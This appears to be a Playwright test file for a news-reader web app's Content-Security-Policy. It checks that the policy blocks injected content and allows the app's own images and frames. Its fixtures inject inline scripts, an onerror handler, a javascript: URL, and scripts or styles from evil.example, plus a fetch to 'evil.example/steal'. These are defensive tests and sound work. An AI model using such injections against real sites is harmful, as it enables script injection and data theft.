import { createHash } from "node:crypto";
import { DEVELOPMENT_FRAME_SOURCES } from "../scripts/content-policy.ts";
import { expect, test } from "./fixtures.ts";
import { articleDocument } from "./hostile.ts";
import { currentPage, openListing } from "./listing.ts";
import { recordRefusals } from "./refusals.ts";

/**
 * Covers the shell page's Content-Security-Policy: what it refuses when something is injected
 * into the live page, and that the app's own screens, images and frames need nothing it refuses.
 */
const FLAG = "__zelviInjected";
const EVIL = "https://evil.example";

test("the built page carries the policy before anything it governs", async ({ page }) => {
  const html = await (await page.request.get("/")).text();
  const meta = html.indexOf('http-equiv="Content-Security-Policy"');
  expect(meta).toBeGreaterThan(0);
  expect(meta).toBeLessThan(html.indexOf("<script"));
  expect(meta).toBeLessThan(html.indexOf("<link"));
  const policy = /content="([^"]*)"/.exec(html.slice(meta))?.[1] ?? "";
  // The three inline scripts, which start the first listing's request, watch the start and mark
  // the user's stored theme, line spacing and motion, are allowed by their hashes, and nothing
  // else is.
  const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((found) => found[1] ?? "");
  expect(inline).toHaveLength(3);
  const hashes = inline.map(
    (script) => `'sha256-${createHash("sha256").update(script).digest("base64")}'`,
  );
  const directives = policy.split("; ");
  const scriptSources = directives.find((directive) => directive.startsWith("script-src "));
  expect(scriptSources?.split(" ").slice(1).sort()).toEqual(["'self'", ...hashes].sort());
  expect(directives).toEqual(
    expect.arrayContaining([
      "style-src 'self'",
      "connect-src 'self'",
      "img-src 'self' https: data:",
      `frame-src https: ${DEVELOPMENT_FRAME_SOURCES.join(" ")}`,
      "worker-src 'self'",
      "manifest-src 'self'",
      "object-src 'none'",
    ]),
  );
  expect(policy).not.toMatch(/unsafe-(inline|eval|hashes)/);
});

test.describe("the policy", () => {
  const INJECTIONS: ReadonlyArray<
    readonly [string, string, (names: readonly [string, string]) => void]
  > = [
    [
      "an inline script",
      "script-src-elem inline",
      ([flag]) => {
        const script = document.createElement("script");
        script.textContent = `window.${flag} = 1`;
        document.head.append(script);
      },
    ],
    [
      "an inline event handler",
      "script-src-attr inline",
      ([flag]) => {
        const image = document.createElement("img");
        image.setAttribute("onerror", `window.${flag} = 1`);
        image.src = "/nothing.png";
        document.body.append(image);
      },
    ],
    [
      "a javascript: address",
      "script-src-elem inline",
      ([flag]) => {
        const link = document.createElement("a");
        link.href = `javascript:window.${flag}=1`;
        document.body.append(link);
        link.click();
      },
    ],
    [
      "a script of another origin",
      "script-src-elem https://evil.example/x.js",
      ([, evil]) => {
        const script = document.createElement("script");
        script.src = `${evil}/x.js`;
        document.head.append(script);
      },
    ],
    [
      "a style sheet of another origin",
      "style-src-elem https://evil.example/x.css",
      ([, evil]) => {
        const sheet = document.createElement("link");
        sheet.rel = "stylesheet";
        sheet.href = `${evil}/x.css`;
        document.head.append(sheet);
      },
    ],
    [
      "an inline style element",
      "style-src-elem inline",
      () => {
        const style = document.createElement("style");
        style.textContent = ".header { display: none }";
        document.head.append(style);
      },
    ],
    [
      "a connection to another host",
      "connect-src https://evil.example/steal",
      ([, evil]) => {
        void fetch(`${evil}/steal`).catch(() => {});
      },
    ],
    [
      "an object",
      "object-src https://evil.example",
      ([, evil]) => {
        const object = document.createElement("object");
        object.data = `${evil}/x.swf`;
        document.body.append(object);
      },
    ],
  ];

  for (const [name, refusal, inject] of INJECTIONS) {
    test(`refuses ${name} injected into the page`, async ({ page }) => {
      const refusals = await recordRefusals(page);
      // Answered at once, so that only the policy can stop what the page asks for.
      await page.route(`${EVIL}/**`, (route) =>
        route.fulfill({
          contentType: route.request().url().endsWith(".css") ? "text/css" : "text/javascript",
          body: `window.${FLAG} = 1; .header { display: none }`,
        }),
      );
      await openListing(page);
      expect(await refusals()).toEqual([]);
      await page.evaluate(inject, [FLAG, EVIL] as const);
      await expect.poll(refusals).toContain(refusal);
      expect(await page.evaluate((flag) => flag in window, FLAG)).toBe(false);
      await expect(page.locator("header.header")).toBeVisible();
    });
  }

  test("refuses nothing the app's own screens, images and frames need", async ({ page }) => {
    const refusals = await recordRefusals(page);
    await openListing(page);
    await page.keyboard.press("ArrowDown");
    await expect(currentPage(page)).toHaveAttribute("data-index", "1");
    await page.keyboard.press("ArrowUp");
    await expect(currentPage(page)).toHaveAttribute("data-index", "0");
    // A run of articles with their photos, body images, related blocks and video frames.
    await currentPage(page).locator(".list-entry-title").first().tap();
    let frames = 0;
    for (let step = 0; step < 8; step++) {
      await expect(page.locator(".reader-body .end-of-story")).toBeVisible();
      frames += await page.locator(".reader-body iframe").count();
      await page.keyboard.press("ArrowRight");
    }
    expect(frames).toBeGreaterThan(0);
    await page.getByRole("button", { name: "seçenekler" }).click();
    await page.getByRole("button", { name: "yazıyı büyüt" }).click();
    await expect(page.locator(".reader-title")).toHaveCSS("font-size", "22px");
    await page.evaluate(() => {
      location.hash = "/list/yazar";
    });
    await expect(currentPage(page)).toBeVisible();
    await currentPage(page).locator(".list-entry-title").first().tap();
    await expect(page.locator(".reader-body .end-of-story")).toBeVisible();
    await page.getByRole("button", { name: "geri" }).click();
    await expect(currentPage(page)).toBeVisible();
    await page.locator(".logo").tap();
    await expect(page.locator(".side-menu")).toBeVisible();
    await page.touchscreen.tap(60, 320);
    await expect(page.locator(".header-title")).toHaveText("tüm haberler");
    await expect(currentPage(page)).toBeVisible();
    // Images of the photos and bodies load: the demo serves them on the page's own origin.
    const broken = await page.evaluate(
      () =>
        [...document.images].filter((image) => image.complete && image.naturalWidth === 0).length,
    );
    expect(broken).toBe(0);
    expect(await refusals()).toEqual([]);
  });
});

test.describe("the policy for an article's images and frames", () => {
  const IMAGES = "images.example.org";
  const PLAYER = "player.example.org";
  const body = [
    `<p><img src="http://${IMAGES}/a.png" alt="a"><img src="https://${IMAGES}/b.png" alt="b"></p>`,
    `<iframe src="http://${PLAYER}/e/1" title="c"></iframe>`,
    `<iframe src="https://${PLAYER}/e/2" title="d"></iframe>`,
    // The demo's own, on the page's origin over plain http.
    '<iframe src="/embed/video/1" title="e"></iframe>',
  ].join("");

  test("takes them from other hosts over https alone, and from the page's own host", async ({
    page,
    context,
  }) => {
    const refusals = await recordRefusals(page);
    const asked: string[] = [];
    await context.route(new RegExp(`//(${IMAGES}|${PLAYER})/`), (route) => {
      asked.push(route.request().url());
      const image = route.request().url().includes(IMAGES);
      return route.fulfill(
        image
          ? { contentType: "image/svg+xml", body: '<svg xmlns="http://www.w3.org/2000/svg"/>' }
          : { contentType: "text/html", body: "<title>oynatıcı</title>" },
      );
    });
    await page.route("**/api/singlenews/1040", (route) =>
      route.fulfill({
        contentType: "application/json",
        body: articleDocument({ title: "Kaynaklar", body, field_image: "", path: "/x" }),
      }),
    );
    // With the worker in control, the page asks for no image a second time (by fetch).
    await openListing(page);
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
    await page.evaluate(() => {
      location.hash = "#/vurav/1040";
    });
    await expect(page.locator(".reader-body .end-of-story")).toBeVisible();
    await expect
      .poll(() => page.frames().some((frame) => frame.url().endsWith("/embed/video/1")))
      .toBe(true);
    await expect
      .poll(() => [...asked].sort())
      .toEqual([`https://${IMAGES}/b.png`, `https://${PLAYER}/e/2`]);
    // A refused frame is reported by its origin alone; a body shown again asks again.
    await expect
      .poll(async () => [...new Set(await refusals())].sort())
      .toEqual([`frame-src http://${PLAYER}`, `img-src http://${IMAGES}/a.png`]);
  });
});
